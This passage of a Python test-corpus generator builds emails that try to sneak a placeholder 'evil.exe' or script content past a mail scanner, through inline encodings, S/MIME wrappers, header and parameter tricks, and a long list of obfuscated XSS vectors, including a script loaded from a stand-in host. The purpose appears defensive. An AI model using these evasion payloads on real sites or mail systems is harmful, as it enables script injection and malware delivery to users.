    raw = header + crc(header) + data + crc(data) + crc(b"")
    rle = bytearray()
    for byte in raw:
        rle += b"\x90\x00" if byte == 0x90 else bytes([byte])
    bits = "".join("{:08b}".format(x) for x in rle)
    bits += "0" * ((6 - len(bits) % 6) % 6)
    text = bytes(BINHEX[int(bits[i:i + 6], 2)] for i in range(0, len(bits), 6))
    text = b":" + text + b":"
    lines = [text[i:i + 64] for i in range(0, len(text), 64)]
    return b"(This file must be converted with BinHex 4.0)\r\n\r\n" + CRLF.join(lines) + CRLF


def inline_files(c):
    blocks = [("uuencode", uuencode("evil.exe", EXE)), ("uuencode-755", uuencode("evil.exe", EXE, "755")),
              ("uuencode-0644", uuencode("evil.exe", EXE, "0644")), ("yenc", yenc("evil.exe", EXE)),
              ("yenc-part", yenc("evil.exe", EXE, part_number=1)), ("binhex", binhex("evil.exe", EXE))]
    for variant, block in blocks:
        body = b"See the file below.\r\n\r\n" + block + b"\r\nBye.\r\n"
        c.add("inline-file", variant + "-text-part", "name", variant + " block in a text/plain part",
              mail(multipart("=_B", [part(["Content-Type: text/plain"], body)])),
              wrap=variant in ("uuencode", "yenc", "binhex"))
        c.add("inline-file", variant + "-no-mime", "name", variant + " block in a mail without MIME fields",
              b"From: a@x.test\r\nTo: b@y.test\r\nSubject: s\r\n\r\n" + body, wrap=False)
    block = b"See the file below.\r\n\r\n" + uuencode("evil.exe", EXE)
    c.add("inline-file", "uuencode-in-base64-text", "name", "uuencode block in a base64 text/plain part",
          mail(multipart("=_B", [part(["Content-Type: text/plain", "Content-Transfer-Encoding: base64"], b64(block))])),
          wrap=False)
    c.add("inline-file", "uuencode-in-qp-text", "name", "uuencode block in a quoted-printable text/plain part",
          mail(multipart("=_B", [part(["Content-Type: text/plain", "Content-Transfer-Encoding: quoted-printable"],
                                      binascii.b2a_qp(block).replace(b"\n", b"\r\n"))])), wrap=False)
    body = b"<html><body><pre>\r\n" + uuencode("evil.exe", EXE) + b"</pre></body></html>\r\n"
    c.add("inline-file", "uuencode-html-part", "name", "uuencode block in a text/html part",
          mail(multipart("=_B", [part(["Content-Type: text/html"], body)])), wrap=False)
    for variant, block in (("uuencode-saved-trailing-dot", uuencode("evil.exe.", EXE)),
                           ("uuencode-saved-trailing-blank-lf", uuencode("evil.exe", EXE).replace(
                               b"evil.exe", b"evil.exe\t").replace(CRLF, b"\n")),
                           ("yenc-saved-rtl", yenc("evil\u202etxt.exe".encode("utf-8").decode("latin-1"), EXE)),
                           ("binhex-path", binhex("evil.exe", EXE).replace(b"\r\n\r\n", b"\r\n", 1)),
                           ("binhex-marker-after-text", b"The file: " + binhex("evil.exe", EXE)),
                           ("uuencode-bare-cr", uuencode("evil.exe", EXE).replace(CRLF, b"\r")),
                           ("yenc-name-after-comma", yenc("evil.exe", EXE).replace(b" name=", b",name="))):
        c.add("inline-file", variant, "name", variant + " block in a text/plain part",
              mail(multipart("=_B", [part(["Content-Type: text/plain"], b"Here:\r\n" + block)])), wrap=False)
    body = b"<div>\r\n" + yenc("evil.exe", EXE) + b"</div>\r\n"
    c.add("inline-file", "yenc-html-in-alternative", "name", "yEnc block in the HTML half of an alternative",
          mail(multipart("=_B", [TEXT, part(["Content-Type: text/html; charset=utf-8"], body)], "alternative")))
    for variant, type_ in (("x-uuencode-part", "application/octet-stream"), ("x-uuencode-text-part", "text/plain")):
        c.add("inline-file", variant, "name", "a %s part in x-uuencode named only by its begin line" % type_,
              mail(multipart("=_B", [TEXT, part(["Content-Type: " + type_, "Content-Transfer-Encoding: x-uuencode"],
                                                uuencode("evil.exe", EXE))])))


# 14. Scripts in every form a browser runs.
SCRIPT_FORMS = [
    ("script-upper", "<SCRIPT>evil()</SCRIPT>"),
    ("script-slash", "<script/x>evil()</script>"),
    ("script-newline", "<script\r\n>evil()</script>"),
    ("script-src", '<script src="http://x.test/e.js"></script>'),
    ("onload", '<body onload="evil()"><p>a</p></body>'),
    ("onload-upper", "<BODY ONLOAD=evil()><p>a</p></BODY>"),
    ("onerror", '<img src="x" onerror="evil()">'),
    ("onerror-slash", '<img/src="x"/onerror=evil()>'),
    ("svg-onload", "<svg/onload=evil()>"),
    ("onclick-tab", '<a href="#"\tonclick\t=\t"evil()">a</a>'),
    ("onmouseover", '<div onmouseover="evil()">a</div>'),
    ("ontoggle", '<details open ontoggle="evil()"><summary>a</summary></details>'),
    ("onfocus-autofocus", '<input autofocus onfocus="evil()">'),
    ("href-javascript", '<a href="javascript:evil()">a</a>'),
    ("href-javascript-upper", '<a href="JaVaScRiPt:evil()">a</a>'),
    ("href-javascript-blanks", '<a href="  javascript:evil()">a</a>'),
    ("href-javascript-tab", '<a href="java\tscript:evil()">a</a>'),
    ("href-javascript-newline", '<a href="java\r\nscript:evil()">a</a>'),
    ("href-javascript-entity-tab", '<a href="jav&#x09;ascript:evil()">a</a>'),
    ("href-javascript-entity-letter", '<a href="&#106;avascript:evil()">a</a>'),
    ("href-javascript-entity-nosemicolon", '<a href="&#106&#97&#118&#97&#115&#99&#114&#105&#112&#116&#58evil()">a</a>'),
    ("href-javascript-entity-colon", '<a href="javascript&colon;evil()">a</a>'),
    ("href-javascript-entity-hex-zeros", '<a href="&#x0000006A;avascript:evil()">a</a>'),
    ("href-javascript-control", '<a href="\x01javascript:evil()">a</a>'),
    ("href-javascript-unquoted", "<a href=javascript:evil()>a</a>"),
    ("href-vbscript", '<a href="vbscript:evil()">a</a>'),
    ("iframe-src-javascript", '<iframe src="javascript:evil()"></iframe>'),
    ("form-action-javascript", '<form action="javascript:evil()"><input type="submit"></form>'),
    ("formaction-javascript", '<form><button formaction="javascript:evil()">a</button></form>'),
    ("svg-xlink-javascript", '<svg><a xlink:href="javascript:evil()"><text y="20">a</text></a></svg>'),
    ("base-javascript", '<base href="javascript:evil()//"><a href="x">a</a>'),
    ("object-data-javascript", '<object data="javascript:evil()"></object>'),
    ("iframe-srcdoc", '<iframe srcdoc="&lt;script&gt;evil()&lt;/script&gt;"></iframe>'),
    ("iframe-data-html", '<iframe src="data:text/html,&lt;script&gt;evil()&lt;/script&gt;"></iframe>'),
    ("iframe-data-html-base64",
     '<iframe src="data:text/html;base64,%s"></iframe>' % base64.b64encode(SCRIPT.encode()).decode()),
    ("object-data-html", '<object data="data:text/html;base64,%s"></object>' % base64.b64encode(SCRIPT.encode()).decode()),
    ("embed-data-svg",
     '<embed src="data:image/svg+xml;base64,%s">' %
     base64.b64encode(b'<svg xmlns="http://www.w3.org/2000/svg" onload="evil()"/>').decode()),
    ("frame-data-javascript", '<html><frameset><frame src="data:application/javascript,evil()"></frameset></html>'),
    ("meta-refresh-javascript", '<meta http-equiv="refresh" content="0;url=javascript:evil()">'),
    ("meta-refresh-data",
     '<meta http-equiv="Refresh" content="0; URL=data:text/html;base64,%s">' % base64.b64encode(SCRIPT.encode()).decode()),
    ("css-expression-attribute", '<div style="width: expression(evil())">a</div>'),
    ("css-expression-style", "<style>p { width: expression(evil()); }</style><p>a</p>"),
    ("css-expression-escaped", '<div style="width: \\65 x\\p\\r\\65 ssion(evil())">a</div>'),
    ("css-expression-comment", '<div style="width: expr/**/ession(evil())">a</div>'),
    ("css-url-javascript", '<div style="background: url(javascript:evil())">a</div>'),
    ("svg-script", "<svg><script>evil()</script></svg>"),
    ("math-href", '<math><mtext><a href="javascript:evil()">a</a></mtext></math>'),
    ("comment-split", "<!--><script>evil()</script>-->"),
    ("script-vbscript", '<script language="vbscript">evil</script>'),
    ("svg-animate-onbegin", '<svg><animate onbegin="evil()" attributeName="x" dur="1s"/></svg>'),
    ("svg-set-href", '<svg><a><set attributeName="href" to="javascript:evil()"/><text y="20">a</text></a></svg>'),
    ("href-javascript-hex-colon", '<a href="javascript&#x3A;evil()">a</a>'),
    ("onerror-form-feed", '<img src="x"\x0conerror="evil()">'),
    ("body-background-javascript", '<table background="javascript:evil()"><tr><td>a</td></tr></table>'),
    ("embed-src-javascript", '<embed src="javascript:evil()">'),
    ("href-javascript-entity-newline", '<a href="java&NewLine;script:evil()">a</a>'),
    ("href-javascript-entity-upper-hex", '<a href="&#X6A;avascript:evil()">a</a>'),
    ("area-href-javascript", '<map name="m"><area shape="rect" coords="0,0,9,9" href="javascript:evil()"></map>'),
    ("input-image-formaction", '<form><input type="image" src="x" formaction="javascript:evil()"></form>'),
    ("iframe-data-xhtml", '<iframe src="data:application/xhtml+xml,%3Chtml xmlns=%22http://www.w3.org/1999/xhtml'
                          '%22%3E%3Cscript%3Eevil()%3C/script%3E%3C/html%3E"></iframe>'),
    ("object-data-no-type", '<object data="data:;base64,%s"></object>' % base64.b64encode(SCRIPT.encode()).decode()),
    ("embed-data-xml", '<embed src="data:text/xml,%3Cx/%3E">'),
    ("meta-refresh-quoted-url", '<meta http-equiv="refresh" content="0; url=\'javascript:evil()\'">'),
    ("meta-refresh-comma", '<meta http-equiv="refresh" content="0,javascript:evil()">'),
    ("css-url-javascript-style", '<style>body { background: url("javascript:evil()") }</style><p>a</p>'),
    ("css-url-javascript-escaped", '<div style="background: url(java\\73 cript:evil())">a</div>'),
    ("textarea-breakout", '<textarea><img title="</textarea><img src=x onerror=evil()>"></textarea>'),
    ("noscript-breakout", '<noscript><p title="</noscript><img src=x onerror=evil()>"></noscript>'),
    ("xmp-breakout", '<xmp><p title="</xmp><svg onload=evil()>"></xmp>'),
    ("style-breakout", '<style><p title="</style><img src=x onerror=evil()>"></style>'),
    # Breakouts from the other raw texts, and markup a browser ends earlier than a scanner might.
    ("title-breakout", '<title><a title="</title><img src=x onerror=evil()>"></title>'),
    ("iframe-breakout", '<iframe><p title="</iframe><img src=x onerror=evil()>"></iframe>'),
    ("noembed-breakout", '<noembed><p title="</noembed><img src=x onerror=evil()>"></noembed>'),
    ("noframes-breakout", '<noframes><p title="</noframes><img src=x onerror=evil()>"></noframes>'),
    ("end-tag-blank-breakout", '<textarea><p title="</textarea ><img src=x onerror=evil()>"></textarea>'),
    ("cdata-bogus-comment", '<![CDATA[<img title="]]><img src=x onerror=evil()>">'),
    ("comment-dash-bang", '<!-- a --!><img src=x onerror=evil()> -->'),
    ("svg-style-markup", "<svg><style><img src=x onerror=evil()></style></svg>"),
    ("math-style-markup", '<math><style><img src=x onerror=evil()></style></math>'),
    ("svg-title-markup", '<svg><title><img src=x onerror=evil()></title></svg>'),
    ("script-unclosed", "<script>evil()"),
    # Handlers of every name, behind every separator a browser reads.
    ("onpointerenter", '<div onpointerenter="evil()">a</div>'),
    ("onfocusin", '<input autofocus onfocusin="evil()">'),
    ("onbeforetoggle", '<div popover id="p" onbeforetoggle="evil()">a</div>'),
    ("onanimationstart", '<style>@keyframes k{}</style><p style="animation-name:k" onanimationstart="evil()">a</p>'),
    ("svg-onend", '<svg><animate onend="evil()" attributeName="x" dur="1s"/></svg>'),
    ("svg-form-feed-onload", "<svg\x0conload=evil()>"),
    ("onerror-newline", '<img src=x\nonerror=evil()>'),
    ("onerror-after-quote", '<img src="x"onerror="evil()">'),
    ("onerror-backquotes", '<img src=`x` onerror=`evil()`>'),
    ("onerror-slashes", '<img/src="x"//onerror=evil()>'),
    ("onerror-upper-mixed", '<IMG SRC=x OnErRoR=evil()>'),
    # Script URLs as a browser reads them.
    ("href-javascript-entity-zeros-nosemicolon", '<a href="&#0000106avascript:evil()">a</a>'),
    ("href-javascript-entity-hex-nosemicolon", '<a href="j&#x61vascript:evil()">a</a>'),
    ("href-javascript-entity-tab-named", '<a href="java&Tab;script:evil()">a</a>'),
    ("href-javascript-entity-control", '<a href="&#14;javascript:evil()">a</a>'),
    ("href-javascript-cr", '<a href="java\rscript:evil()">a</a>'),
    ("href-javascript-controls-blanks", '<a href="\x01\x02 \x1f javascript:evil()">a</a>'),
    ("svg-a-href", '<svg><a href="javascript:evil()"><text y="20">a</text></a></svg>'),
    ("svg-animate-values", '<svg><a><animate attributeName="href" values="#;javascript:evil()"/><text y="20">a</text></a></svg>'),
    ("svg-set-xlink-href", '<svg><a><set attributeName="xlink:href" to="javascript:evil()"/><text y="20">a</text></a></svg>'),
    ("math-maction", '<math><maction actiontype="statusline" xlink:href="javascript:evil()">a</maction></math>'),
    ("object-data-html-odd-case",
     '<object data="DATA:Text/HTML;charset=x;base64,%s"></object>' % base64.b64encode(SCRIPT.encode()).decode()),
    ("iframe-data-svg", '<iframe src="data:image/svg+xml;base64,%s"></iframe>' % base64.b64encode(b'<svg xmlns="http://www.w3.org/2000/svg" onload="evil()"/>').decode()),
    ("iframe-data-entity-scheme", '<iframe src="&#100;ata:text/html,&lt;script&gt;evil()&lt;/script&gt;"></iframe>'),
    ("meta-refresh-blanks", '<meta http-equiv="refresh" content=" 0 ; URL = \'javascript:evil()\'">'),
    ("meta-refresh-no-url", '<meta http-equiv="REFRESH" content="0;javascript:evil()">'),
    ("css-expression-backslash-letters", '<div style="width: e\\x\\pression(evil())">a</div>'),
    ("css-expression-comment-style", "<style>p { width: exp/* x */ression(evil()); }</style><p>a</p>"),
    ("css-import-javascript", "<style>@import url(javascript:evil());</style><p>a</p>"),
    # Markup a browser ends at its first '>' whatever quotes stand in it, and comments it ends early.
    ("doctype-quote", '<!DOCTYPE html PUBLIC "><img src=x onerror=evil()>">'),
    ("end-tag-bogus-comment", '</ x="><img src=x onerror=evil()>">'),
    ("processing-instruction-quote", '<?x a="><img src=x onerror=evil()>"?>'),
    ("comment-bang-closed", "<!--!--><img src=x onerror=evil()>-->"),
    ("comment-quote", '<!-- "--><img src=x onerror=evil()>" -->'),
    ("noscript-style-head", "<html><head><noscript><style></noscript><img src=x onerror=evil()></style></noscript>"
                            "</head></html>"),
    ("foreign-object-style-breakout",
     '<svg><foreignObject><style><img title="</style><img src=x onerror=evil()>"></style></foreignObject></svg>'),
    ("template-content", "<template><img src=x onerror=evil()></template>"),
    ("two-href-first-runs", '<a href="javascript:evil()" href="http://x.test/">a</a>'),
    ("meta-refresh-entity", '<meta http-equiv="refresh" content="0;url=&#106;avascript:evil()">'),
    ("css-expression-zero-pad", '<div style="width: \\000065xpression(evil())">a</div>'),
    ("css-expression-entity-attribute", '<div style="width: &#101;xpression(evil())">a</div>'),
]


def script_forms(c):
    for variant, html in SCRIPT_FORMS:
        page = html if html.startswith("<html") else "<html><body><p>Hello</p>" + html + "</body></html>"
        c.add("script-form", variant, "script", html, html_mail(page),
              wrap=variant in ("onload", "href-javascript", "iframe-srcdoc", "css-expression-attribute"))
    onload = '<html><body onload="evil()"><p>a</p></body></html>'
    c.add("script-form", "onload-base64", "script", "an onload handler in a base64 HTML text",
          html_mail(html_part(onload, ["Content-Type: text/html; charset=utf-8"], "base64")))
    # A script split by quoted-printable soft line breaks, which decoding joins.
    c.add("script-form", "qp-soft-break", "script", "<scr=CRLF ipt> in a quoted-printable HTML text",
          html_mail(part(["Content-Type: text/html; charset=us-ascii", "Content-Transfer-Encoding: quoted-printable"],
                         "<html><body><p>a</p><scr=\r\nipt>evil()</scr=\r\nipt><img src=3Dx on=\r\nerror=3Devil()>"
                         "</body></html>\r\n")))
    # The same cleaning for HTML attachments, named or not, and for SVG, which browsers run scripts in.
    svg = '<svg xmlns="http://www.w3.org/2000/svg" onload="evil()"><script>evil()</script></svg>'
    attachments = [
        ("html-attachment-unnamed-script", PAGE, ["Content-Type: text/html", "Content-Disposition: attachment"]),
        ("html-attachment-unnamed-onload", onload, ["Content-Type: text/html", "Content-Disposition: attachment"]),
        ("html-attachment-named-onload", onload, ["Content-Type: application/octet-stream",
                                                  'Content-Disposition: attachment; filename="page.htm"']),
        ("html-attachment-type-only", PAGE, ['Content-Type: text/html; name="page.html"']),
        ("svg-attachment-named", svg, ['Content-Type: image/svg+xml; name="pic.svg"',
                                       'Content-Disposition: attachment; filename="pic.svg"']),
        ("svg-attachment-unnamed", svg, ["Content-Type: image/svg+xml", "Content-Disposition: attachment"]),
        ("svg-inline", svg, ["Content-Type: image/svg+xml", "Content-Disposition: inline"]),
        ("svg-by-name", svg, ["Content-Type: application/octet-stream",
                              'Content-Disposition: attachment; filename="pic.svg"']),
        ("svg-type-case-parameters", svg, ['Content-Type: Image/SVG+XML ; charset="utf-8"; profile=x (drawing)',
                                           "Content-Disposition: attachment"]),
        ("svg-type-case-inline", svg.replace('"evil()"><script>evil()</script>', '"evil()">'),
         ["Content-Type: IMAGE/svg+xml"]),
    ]
    for variant, doc, headers in attachments:
        c.add("script-form", variant, "script", " / ".join(headers), with_attachment(html_part(doc, headers)),
              wrap=variant in ("html-attachment-unnamed-script", "svg-attachment-named"))


# 15. Signed and wrapped mails.
def der(tag, content):
    n = len(content)
    if n < 0x80:
        length = bytes([n])
    else:
        size = n.to_bytes((n.bit_length() + 7) // 8, "big")
        length = bytes([0x80 | len(size)]) + size
    return bytes([tag]) + length + content


def oid(text):
    parts = [int(x) for x in text.split(".")]
    out = bytearray([parts[0] * 40 + parts[1]])
    for p in parts[2:]:
        chunk = [p & 0x7F]
        p >>= 7
        while p:
            chunk.insert(0, 0x80 | (p & 0x7F))
            p >>= 7
        out += bytes(chunk)
    return der(0x06, bytes(out))


def ber_indefinite(data):
    """The same value with every constructed item of definite length rewritten to indefinite length."""
    tag = data[0]
    length, at = data[1], 2
    if length & 0x80:
        count = length & 0x7F
        length = int.from_bytes(data[2:2 + count], "big")
        at = 2 + count
    content = data[at:at + length]
    if not tag & 0x20:
        return data[:at + length]
    kids, i = b"", 0
    while i < len(content):
        kid_len, kid_at = content[i + 1], i + 2
        if kid_len & 0x80:
            count = kid_len & 0x7F
            kid_len = int.from_bytes(content[i + 2:i + 2 + count], "big")
            kid_at = i + 2 + count
        kids += ber_indefinite(content[i:kid_at + kid_len])
        i = kid_at + kid_len
    return bytes([tag, 0x80]) + kids + b"\0\0"


def signed_data(content, chunked=False):
    """A CMS SignedData (RFC 5652) that carries content, with one signer whose signature is not checked."""
    seq, set_, null = 0x30, 0x31, der(0x05, b"")
    sha256 = der(seq, oid("2.16.840.1.101.3.4.2.1") + null)
    if chunked:
        octets = der(0x24, b"".join(der(0x04, content[i:i + 1000]) for i in range(0, len(content), 1000)))
    else:
        octets = der(0x04, content)
    encap = der(seq, oid("1.2.840.113549.1.7.1") + der(0xA0, octets))
    issuer = der(seq, der(set_, der(seq, oid("2.5.4.3") + der(0x0C, b"Sender"))))
    signer = der(seq, der(0x02, b"\x01") + der(seq, issuer + der(0x02, b"\x01")) + sha256 +
                 der(seq, oid("1.2.840.113549.1.1.1") + null) + der(0x04, b"\0" * 128))
    signed = der(seq, der(0x02, b"\x01") + der(set_, sha256) + encap + der(set_, signer))
    return der(seq, oid("1.2.840.113549.1.7.2") + der(0xA0, signed))


def signed(c):
    for hides, inner in (("name", INNER_NAME), ("script", INNER_SCRIPT)):
        cms = b64(signed_data(inner))
        c.add("smime", "opaque-top-" + hides, hides, "the whole mail is application/pkcs7-mime signed-data",
              mail(part(['Content-Type: application/pkcs7-mime; smime-type=signed-data; name="smime.p7m"',
                         "Content-Transfer-Encoding: base64",
                         'Content-Disposition: attachment; filename="smime.p7m"'], cms)))
    inner = INNER_NAME
    for variant, headers, cms in (
            ("x-pkcs7-mime", ['Content-Type: application/x-pkcs7-mime; smime-type=signed-data; name="smime.p7m"'],
             signed_data(inner)),
            ("p7m-by-name", ['Content-Type: application/octet-stream; name="smime.p7m"'], signed_data(inner)),
            ("chunked-content", ['Content-Type: application/pkcs7-mime; smime-type=signed-data'],
             signed_data(inner, chunked=True)),
            ("no-smime-type", ['Content-Type: application/pkcs7-mime; name="smime.p7m"'], signed_data(inner)),
            ("ber-indefinite", ['Content-Type: application/pkcs7-mime; smime-type=signed-data; name="smime.p7m"'],
             ber_indefinite(signed_data(inner, chunked=True))),
            # The structure tells its type, whatever the label says.
            ("mislabelled-enveloped",
             ['Content-Type: application/pkcs7-mime; smime-type=enveloped-data; name="smime.p7m"'], signed_data(inner)),
            ("second-content-type", ["Content-Type: application/octet-stream",
                                     "Content-Type: application/pkcs7-mime; smime-type=signed-data"], signed_data(inner)),
            ("p7m-name-saved", ['Content-Type: application/octet-stream; name="SMIME.P7M."'], signed_data(inner)),
            ("text-named-p7m", ['Content-Type: text/plain; name="smime.p7m"'], signed_data(inner)),
            ("by-content", ['Content-Type: application/octet-stream; name="data.bin"'], signed_data(inner)),
            ("signed-in-signed", ['Content-Type: application/pkcs7-mime; smime-type=signed-data; name="smime.p7m"'],
             signed_data(part(['Content-Type: application/pkcs7-mime; smime-type=signed-data; name="smime.p7m"',
                               "Content-Transfer-Encoding: base64"], b64(signed_data(inner)))))):
        c.add("smime", variant, "name", headers[0],
              with_attachment(part(headers + ["Content-Transfer-Encoding: base64"], b64(cms))),
              wrap=variant in ("x-pkcs7-mime", "signed-in-signed"))
    c.add("smime", "binary-der", "name", "signed-data in binary, its bare CR and LF bytes as they stand",
          with_attachment(part(['Content-Type: application/pkcs7-mime; smime-type=signed-data; name="smime.p7m"',
                                "Content-Transfer-Encoding: binary"], signed_data(INNER_NAME + b"\r\x00\n"))),
          wrap=False)
    c.add("smime", "script-in-part", "script", "an HTML mail inside a signed-data part",
          with_attachment(part(['Content-Type: application/pkcs7-mime; smime-type=signed-data; name="smime.p7m"',
                                "Content-Transfer-Encoding: base64"], b64(signed_data(INNER_SCRIPT, chunked=True)))),
          wrap=False)


# Readings where readers part ways that no family above names.
def others(c):
    # Adjacent encoded words of one charset: some readers join their text before decoding it.
    c.add("encoded-word", "joined-before-decoding", "name", "=?utf-8?B?ZXZpbC5?= =?utf-8?B?leGU=?=",
          with_attachment(exe_part(named('filename="=?utf-8?B?ZXZpbC5?= =?utf-8?B?leGU=?="'))))
    c.add("encoded-word", "joined-q-split", "name", "a Q word split inside an escape",
          with_attachment(exe_part(named('filename="=?utf-8?Q?evil=2?= =?utf-8?Q?Eexe?="'))), wrap=False)
    c.add("encoded-word", "unquoted-in-parameter", "name", "an encoded word as an unquoted value",
          with_attachment(exe_part(named("filename==?utf-8?B?%s?=" % base64.b64encode(b"evil.exe").decode()))),
          wrap=False)
    # An unclosed comment after an unquoted value: some readers keep it as text.
    c.add("parameter", "unclosed-comment", "name", "filename=evil(x.exe",
          with_attachment(exe_part(named("filename=evil(x.exe"))))
    c.add("parameter", "comment-inside-token", "name", "filename=evil.(x)exe",
          with_attachment(exe_part(named("filename=evil.(x)exe"))), wrap=False)


# Encoded words and parameters in the shapes readers part ways on.
def parameter_shapes(c):
    word = lambda text: "=?utf-8?B?%s?=" % base64.b64encode(b(text)).decode()
    for variant, value in (
            ("words-folded", 'filename="%s\r\n %s"' % (word("evil"), word(".exe"))),
            ("words-three", 'filename="%s %s %s"' % (word("ev"), word("il."), word("exe"))),
            ("words-tab", 'filename="%s\t%s"' % (word("evil"), word(".exe"))),
            ("words-unquoted-folded", "filename=%s\r\n\t%s" % (word("evil"), word(".exe"))),
            ("word-lower-q", 'filename="=?utf-8?q?evil=2eexe?="'),
            ("word-in-text", 'filename="ev%sexe"' % word("il.")),
            ("blank-around-equals", 'filename = "evil.exe"'),
            ("tab-around-equals", 'filename\t=\t"evil.exe"'),
            ("blank-before-semicolon", 'filename="evil.exe" ; size=3'),
            ("nbsp-before-name", '\xa0filename="evil.exe"'),
            ("en-space-before-name", '\xe2\x80\x82filename="evil.exe"'),
            ("nbsp-before-equals", 'filename\xc2\xa0="evil.exe"'),
            ("vertical-tab-before-equals", 'filename\v="evil.exe"'),
            ("nul-in-quoted", 'filename="evil.exe\x00.txt"'),
            ("after-long-line", "x=\"" + "a" * 3000 + '"; filename="evil.exe"'),
    ):
        c.add("parameter", variant, "name", value, with_attachment(exe_part(named(value))),
              wrap=variant == "words-folded")
    for variant, field in (
            ("type-no-slash", 'Content-Type: application; name="evil.exe"'),
            ("type-blank-slash", 'Content-Type: application / octet-stream; name="evil.exe"'),
            ("disposition-only-name", 'Content-Disposition: filename="evil.exe"'),
    ):
        headers = [field] if field.startswith("Content-Type") else ["Content-Type: application/octet-stream", field]
        c.add("parameter", variant, "name", field, with_attachment(exe_part(headers)), wrap=variant == "type-no-slash")
    # Content-Type and Content-Disposition name different files.
    c.add("parameter", "name-and-filename-differ", "name", "name=evil.exe, filename=fine.txt",
          with_attachment(exe_part(['Content-Type: application/octet-stream; name="evil.exe"',
                                    'Content-Disposition: attachment; filename="fine.txt"'])))
    c.add("parameter", "filename-and-name-differ", "name", "name=fine.txt, filename=evil.exe",
          with_attachment(exe_part(['Content-Type: application/octet-stream; name="fine.txt"',
                                    'Content-Disposition: attachment; filename="evil.exe"'])), wrap=False)
    c.add("parameter", "nul-in-field-name", "name", "a NUL in a field before the name",
          with_attachment(exe_part(["X-A\x00B: c", "Content-Disposition: attachment; filename=\"evil.exe\""])),
          wrap=False)
    c.add("parameter", "overlong-field", "name", "a name behind 100000 characters in one field",
          with_attachment(exe_part(["Content-Disposition: attachment; x=\"" + "a" * 100000 + '"; filename="evil.exe"'])),
          wrap=False)


def header_forms(c):
    """Header shapes outside the families above: missing or odd MIME-Version, folding, letter case."""
    exe = b64(EXE)
    inner = b"--=_S\r\n" + TEXT + b"\r\n--=_S\r\n" + exe_part(named('filename="evil.exe"')) + b"\r\n--=_S--\r\n"
    top = b'Content-Type: multipart/mixed; boundary="=_S"\r\n\r\n' + inner
    c.add("header-form", "no-mime-version", "name", "a multipart mail without MIME-Version",
          HEAD.replace(b"MIME-Version: 1.0\r\n", b"") + top, wrap=False)
    c.add("header-form", "mime-version-2", "name", "MIME-Version: 2.0", HEAD.replace(b"1.0", b"2.0") + top, wrap=False)
    for variant, field in (("blank-continuation", 'Content-Disposition: attachment;\r\n \r\n filename="evil.exe"'),
                           ("fold-before-equals", 'Content-Disposition: attachment; filename\r\n ="evil.exe"'),
                           ("fold-in-quoted", 'Content-Disposition: attachment; filename="evil\r\n .exe"'),
                           ("upper-parameter", 'Content-Disposition: attachment; FILENAME="evil.exe"'),
                           ("upper-field", 'CONTENT-DISPOSITION: ATTACHMENT; FileName="evil.exe"')):
        c.add("header-form", variant, "name", field,
              mail(multipart("=_B", [TEXT, part(["Content-Type: application/octet-stream", field,
                                                 "Content-Transfer-Encoding: base64"], exe)])), wrap=False)
    c.add("header-form", "named-attached-mail", "name", "an attached mail named evil.exe",
          mail(multipart("=_B", [TEXT, part(["Content-Type: message/rfc822",
                                             'Content-Disposition: attachment; filename="evil.exe"'], mail(TEXT))])))
    c.add("header-form", "html-named-text-plain", "script", "a text/plain attachment named page.html",
          with_attachment(html_part(PAGE, ["Content-Type: text/plain",
                                           'Content-Disposition: attachment; filename="page.html"'])))
    c.add("header-form", "html-type-upper", "script", "Content-Type: TEXT/HTML",
          html_mail(html_part(PAGE, ["Content-Type: TEXT/HTML"])), wrap=False)


FAMILIES = [charsets, html_charsets, saved_names, continuations, attached_mail_types, repeated_fields,
            blank_before_colon, encodings, bare_cr, empty_boundary, xhtml, limits, containers, program_containers,
            inline_files, script_forms, signed, others, parameter_shapes, header_forms]


def main():
    if len(sys.argv) != 2:
        sys.exit("usage: attack_mails.py OUTDIR")
    out = sys.argv[1]
    os.makedirs(out, exist_ok=True)
    corpus = Corpus(out)
    for family in FAMILIES:
        family(corpus)
    corpus.finish()


if __name__ == "__main__":
    main()
